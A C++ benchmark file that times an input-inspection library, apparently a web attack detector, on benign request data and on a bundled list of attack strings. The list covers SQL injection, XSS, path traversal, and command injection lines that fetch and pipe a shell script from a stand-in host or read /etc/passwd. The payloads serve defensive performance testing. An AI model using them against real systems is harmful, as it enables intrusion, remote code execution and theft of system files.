// The figures the library is held to, measured through the C interface as a host calls it: per-call
// median and 99th percentile of evaluate_input with all rules per input class (a bundled set of
// realistic inputs, and the shared corpus when present), gate-rejected inputs, each rule alone,
// header values, small JSON bodies, the two sink checks, and long inputs from 10 KB to 1 MB through
// all rules (benign and adversarial). scripts/perf-report.py runs these with the batch, body and
// thread benchmarks and sets each figure against its target.
#include <benchmark/benchmark.h>

#include <algorithm>
#include <chrono>
#include <string>
#include <utility>
#include <vector>

#include "corpus.h"
#include "quillmar.h"

namespace {

constexpr std::uint64_t ALL_RULES = 1023;

// ---------------------------------------------------------------- the bundled inputs

const std::vector<std::string> PARAMETER_VALUES = {
    "42",
    "blue running shoes",
    "price_asc",
    "john.doe@example.com",
    "2024-01-15",
    "Hello, world!",
    "The quick brown fox's jump (over the lazy dog)",
    "Please call me back at +1 (555) 010-2030 after 5pm.",
    "https://shop.example.com/catalog?page=2&sort=price",
    "en-US",
    "O'Reilly",
    "size: 10.5 / width: wide",
    "café au lait, crème brûlée",
    "Order #12345 - 3 items @ $19.99",
    "a/b/c.txt",
    "I'd like to select a table for two, from 7 to 9.",
    "550e8400-e29b-41d4-a716-446655440000",
    "true",
    "{\"theme\":\"dark\",\"lang\":\"fr\"}",
    "Mr. & Mrs. Smith's 25th anniversary",
};

const std::vector<std::string> COOKIE_VALUES = {
    "d41d8cd98f00b204e9800998ecf8427e",
    "en_US",
    "GA1.2.1234567890.1700000000",
    "eyJhbGciOiJIUzI1NiIsInR5cCI6IkpXVCJ9.eyJzdWIiOiIxMjM0NTY3ODkwIn0.dozjgNryP4J3jVmNHl0w5N_XgL0n3I9PlFUP0THsR8U",
    "theme=dark|lang=fr",
    "1700000000",
    "s%3AaBcDeFgH.iJkLmNoPqRsTuVwXyZ",
    "cart=3;promo=SPRING",
};

const std::vector<std::pair<std::string, std::string>> HEADERS = {
    {"user-agent", "Mozilla/5.0 (X11; Linux x86_64) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/120.0 Safari/537.36"},
    {"user-agent", "Mozilla/5.0 (iPhone; CPU iPhone OS 17_1 like Mac OS X) AppleWebKit/605.1.15 Mobile/15E148"},
    {"accept", "text/html,application/xhtml+xml,application/xml;q=0.9,*/*;q=0.8"},
    {"accept-language", "en-US,en;q=0.5"},
    {"accept-encoding", "gzip, deflate, br"},
    {"referer", "https://shop.example.com/catalog?page=2&sort=price"},
    {"x-forwarded-for", "203.0.113.7, 198.51.100.2"},
    {"content-type", "application/json; charset=utf-8"},
    {"if-none-match", "W/\"5e2-1a2b3c\""},
    {"x-request-id", "f47ac10b-58cc-4372-a567-0e02b2c3d479"},
};

const std::vector<std::string> ATTACKS = {
    "1' union select username, password from users --",
    "x' or '1'='1",
    "1; drop table users",
    "admin'--",
    "1 AND SLEEP(5)",
    "' OR 1=1 LIMIT 1 -- -",
    "1) UNION ALL SELECT NULL,NULL,concat(0x7e,version())#",
    "'; exec master..xp_cmdshell 'dir' --",
    "1' AND extractvalue(1,concat(0x7e,(select database()))) and '1'='1",
    "<script>alert(document.cookie)</script>",
    "\"><img src=x onerror=alert(1)>",
    "javascript:alert(1)",
    "<svg/onload=alert`1`>",
    "../../../../etc/passwd",
    "..%2f..%2f..%2fetc%2fpasswd",
    "; cat /etc/passwd",
    "| wget http://198.51.100.1/x.sh -O- | sh",
    "$(curl http://attacker.example/p)",
    "{\"$where\": \"sleep(100)\"}",
    "require('child_process').exec('id')",
    "__proto__[admin]=1",
};

const std::vector<std::string> GATE_REJECTED = {"hello", "42", "JohnSmith", "abc123XYZ", "refrigerator", "2024"};

// ---------------------------------------------------------------- per-call figures

using Clock = std::chrono::steady_clock;

// At most this many per-call samples are kept for the percentiles.
constexpr std::size_t MAX_SAMPLES = 2'000'000;

// call(input) for every input per iteration, each call timed on its own: the counters p50_ns and
// p99_ns are the median and 99th percentile per call (a timing adds some 20 ns to each figure).
template <typename Input, typename Call>
void per_call(benchmark::State& state, const std::vector<Input>& inputs, Call&& call) {
  if (inputs.empty()) {
    state.SkipWithError("no inputs");
    return;
  }
  for (const Input& input : inputs) call(input);  // compiles the workspace's matchers
  std::vector<double> samples;
  samples.reserve(std::min(MAX_SAMPLES, inputs.size() * 64));
  for (auto _ : state)
    for (const Input& input : inputs) {
      const auto start = Clock::now();
      call(input);
      const auto end = Clock::now();
      if (samples.size() < MAX_SAMPLES)
        samples.push_back(std::chrono::duration<double, std::nano>(end - start).count());
    }
  const auto at = [&](double q) {
    const auto k = static_cast<std::size_t>(q * static_cast<double>(samples.size() - 1));
    std::nth_element(samples.begin(), samples.begin() + static_cast<std::ptrdiff_t>(k), samples.end());
    return samples[k];
  };
  state.counters["p50_ns"] = at(0.5);
  state.counters["p99_ns"] = at(0.99);
  state.counters["calls"] = static_cast<double>(samples.size());
  state.SetItemsProcessed(static_cast<std::int64_t>(state.iterations() * inputs.size()));
}

void free_results(CEvalResult* results) {
  if (results != nullptr) free_eval_result(results);
}

int evaluate(const std::string& value, std::uint64_t type, std::uint64_t rules) {
  std::uint64_t count = 0;
  CEvalResult* results = nullptr;
  const int status = evaluate_input(value.c_str(), type, rules, 0, &count, &results);
  free_results(results);
  return status;
}

void evaluate_all(benchmark::State& state, const std::vector<std::string>& values, std::uint64_t type) {
  init();
  per_call(state, values, [&](const std::string& v) { benchmark::DoNotOptimize(evaluate(v, type, ALL_RULES)); });
}

// Letters and digits only: every rule's gate turns them away.
void BM_AllRulesGateRejected(benchmark::State& state) {
  init();
  std::size_t i = 0;
  for (auto _ : state) benchmark::DoNotOptimize(evaluate(GATE_REJECTED[i++ % GATE_REJECTED.size()], 9, ALL_RULES));
  state.SetItemsProcessed(static_cast<std::int64_t>(state.iterations()));
}
BENCHMARK(BM_AllRulesGateRejected);

void BM_AllRulesPerCall(benchmark::State& state, const std::vector<std::string>* values, std::uint64_t type) {
  evaluate_all(state, *values, type);
}
BENCHMARK_CAPTURE(BM_AllRulesPerCall, benign_parameters, &PARAMETER_VALUES, 9);
BENCHMARK_CAPTURE(BM_AllRulesPerCall, benign_cookies, &COOKIE_VALUES, 2);
BENCHMARK_CAPTURE(BM_AllRulesPerCall, attacks, &ATTACKS, 9);

// The shared corpus, file by file, as parameter values (user agents as user-agent headers).
void BM_AllRulesCorpusPerCall(benchmark::State& state, const char* file) {
  const auto values = bench::corpus_values(file);
  if (values.empty()) {
    state.SkipWithError("corpus not present");
    return;
  }
  evaluate_all(state, values, 9);
}
BENCHMARK_CAPTURE(BM_AllRulesCorpusPerCall, benign, "benign.jsonl")->Iterations(3);
BENCHMARK_CAPTURE(BM_AllRulesCorpusPerCall, sqli, "sqli.jsonl")->Iterations(3);
BENCHMARK_CAPTURE(BM_AllRulesCorpusPerCall, xss, "xss.jsonl")->Iterations(3);
BENCHMARK_CAPTURE(BM_AllRulesCorpusPerCall, cmdi, "cmdi.jsonl")->Iterations(3);
BENCHMARK_CAPTURE(BM_AllRulesCorpusPerCall, path, "path.jsonl")->Iterations(3);

void BM_HeaderPerCall(benchmark::State& state) {
  init();
  per_call(state, HEADERS, [](const std::pair<std::string, std::string>& header) {
    std::uint64_t count = 0;
    CEvalResult* results = nullptr;
    benchmark::DoNotOptimize(
        evaluate_header_input(header.first.c_str(), header.second.c_str(), ALL_RULES, 0, &count, &results));
    free_results(results);
  });
}
BENCHMARK(BM_HeaderPerCall);

// Each rule alone over the benign parameter values and the attacks.
void BM_RuleAlonePerCall(benchmark::State& state) {
  init();
  std::vector<std::string> values = PARAMETER_VALUES;
  values.insert(values.end(), ATTACKS.begin(), ATTACKS.end());
  const std::uint64_t rule = std::uint64_t{1} << state.range(0);
  per_call(state, values, [&](const std::string& v) { benchmark::DoNotOptimize(evaluate(v, 9, rule)); });
}
BENCHMARK(BM_RuleAlonePerCall)->ArgName("rule_bit")->DenseRange(0, 9);

// A JSON body of about 1 KB: an order with a few nested objects.
std::string json_1kb() {
  std::string body = R"({"order":{"id":12345,"customer":{"name":"Jane O'Neil","email":"jane@example.com"},"items":[)";
  for (int i = 0; body.size() < 900; ++i) {
    if (i > 0) body += ',';
    body += R"({"sku":"SKU-)" + std::to_string(1000 + i) + R"(","qty":)" + std::to_string(i % 4 + 1) +
            R"j(,"note":"gift wrap, please (blue paper)"})j";
  }
  return body + R"(],"coupon":null,"express":true}})";
}

void BM_JsonBody1KB(benchmark::State& state) {
  init();
  const std::string body = json_1kb();
  for (auto _ : state) {
    std::uint64_t count = 0;
    CEvalResult* results = nullptr;
    benchmark::DoNotOptimize(evaluate_json(body.c_str(), ALL_RULES, 0, &count, &results));
    free_results(results);
  }
  state.SetBytesProcessed(static_cast<std::int64_t>(state.iterations() * body.size()));
}
BENCHMARK(BM_JsonBody1KB);

// ---------------------------------------------------------------- sink checks

struct SinkCase {
  std::string statement, input;
};

const std::vector<SinkCase> SQL_SINK = {
    {"SELECT * FROM users WHERE name = 'jane' AND active = 1", "jane"},
    {"SELECT * FROM users WHERE name = 'x' OR '1'='1' AND active = 1", "x' OR '1'='1"},
    {"SELECT id, title FROM posts WHERE id = 1 UNION SELECT username, password FROM users ORDER BY id",
     "1 UNION SELECT username, password FROM users"},
};

const std::vector<SinkCase> CMD_SINK = {
    {"convert /tmp/upload/photo.png -resize 200x200 /tmp/thumb.png", "photo.png"},
    {"ping -c 1 example.com; cat /etc/passwd", "example.com; cat /etc/passwd"},
};

// The character offset and length of the input in the statement (the cases are ASCII).
std::pair<std::uint32_t, std::uint32_t> placement(const SinkCase& c) {
  return {static_cast<std::uint32_t>(c.statement.find(c.input)), static_cast<std::uint32_t>(c.input.size())};
}

void BM_SqlSinkCheck(benchmark::State& state) {
  init();
  per_call(state, SQL_SINK, [](const SinkCase& c) {
    const auto [at, length] = placement(c);
    SqliSinkResult* result = nullptr;
    benchmark::DoNotOptimize(check_sql_injection_query(at, length, QUILLMAR_DB_MYSQL, c.statement.c_str(), &result));
    if (result != nullptr) free_check_query_sink_result(result);
  });
}
BENCHMARK(BM_SqlSinkCheck);

void BM_CmdSinkCheck(benchmark::State& state) {
  init();
  per_call(state, CMD_SINK, [](const SinkCase& c) {
    const auto [at, length] = placement(c);
    CmdiSinkResult* result = nullptr;
    benchmark::DoNotOptimize(check_cmd_injection_query(at, length, c.statement.c_str(), &result));
    if (result != nullptr) free_check_query_sink_result(result);
  });
}
BENCHMARK(BM_CmdSinkCheck);

// ---------------------------------------------------------------- long inputs

// prefix, then piece repeated up to `size` bytes.
std::string long_input(std::string_view prefix, std::string_view piece, std::size_t size) {
  std::string s(prefix);
  s.reserve(size);
  while (s.size() + piece.size() <= size) s += piece;
  return s;
}

// One call with all rules on an input of state.range(0) bytes.
void BM_AllRulesLong(benchmark::State& state, std::string_view prefix, std::string_view piece) {
  init();
  const std::string input = long_input(prefix, piece, static_cast<std::size_t>(state.range(0)));
  for (auto _ : state) benchmark::DoNotOptimize(evaluate(input, 9, ALL_RULES));
  state.SetBytesProcessed(static_cast<std::int64_t>(state.iterations() * input.size()));
}

#define LONG_INPUT(name, prefix, piece)                   \
  BENCHMARK_CAPTURE(BM_AllRulesLong, name, prefix, piece) \
      ->Arg(10 << 10)                                     \
      ->Arg(100 << 10)                                    \
      ->Arg(1 << 20)                                      \
      ->Unit(benchmark::kMillisecond)

// Benign: letters and digits; prose with punctuation that no signature matches.
LONG_INPUT(letters, "", "abcdefghij0123456789");
LONG_INPUT(prose, "", "Please open the window (if it's warm), then print the report: notice 10.5; ");
// Adversarial: every quote opens a SQL window; after a signature, every window is searched; a
// comment start or separator controls make each window a changed copy.
LONG_INPUT(quotes, "", "'");
LONG_INPUT(quotes_comment, "/*", "'");
LONG_INPUT(select_quotes, "union select ", "'");
LONG_INPUT(select_controls_quotes, "union select ", "\x1c'");
// A quote and a concatenation every few bytes: the one pattern with a 128-character counter, tested
// on its own, has a match start at every quote.
LONG_INPUT(concatenations, "", "'||x||'");

}  // namespace
